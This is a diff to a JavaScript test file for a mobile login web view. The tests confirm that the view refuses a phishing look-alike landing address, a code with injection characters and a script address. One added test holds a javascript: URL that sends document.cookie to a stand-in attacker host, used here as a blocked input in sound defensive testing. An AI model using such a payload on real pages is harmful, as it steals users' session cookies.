@@ -56,10 +56,23 @@ it('loads the login page with the actor header and takes the code of the landing
   expect(areLoginCookiesCleared()).toBe(true);
 });
 
-it('ignores the code of a look-alike landing address', () => {
+it.each([
+  ['a look-alike landing address', 'https://phish.example/member/secure/landing?code=C-1'],
+  ['a code with characters no code has', 'https://portal-stage.example.com/member/secure/landing?code=C"1<'],
+])('ignores the code of %s and shows the error view instead of a spinner', (_label, url) => {
   const { makeSessionCall, webView } = renderCard();
-  const allowed = webView().props.onShouldStartLoadWithRequest({ url: 'https://phish.example/member/secure/landing?code=C-1' });
+  let allowed = true;
+  act(() => {
+    allowed = webView().props.onShouldStartLoadWithRequest({ url });
+  });
   expect(allowed).toBe(false);
+  expect(makeSessionCall).not.toHaveBeenCalled();
+  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
+});
+
+it('refuses a script address without sending anything', () => {
+  const { makeSessionCall, webView } = renderCard();
+  expect(webView().props.onShouldStartLoadWithRequest({ url: 'javascript:document.location="https://evil.example/?c="+document.cookie' })).toBe(false);
   expect(makeSessionCall).not.toHaveBeenCalled();
 });
 
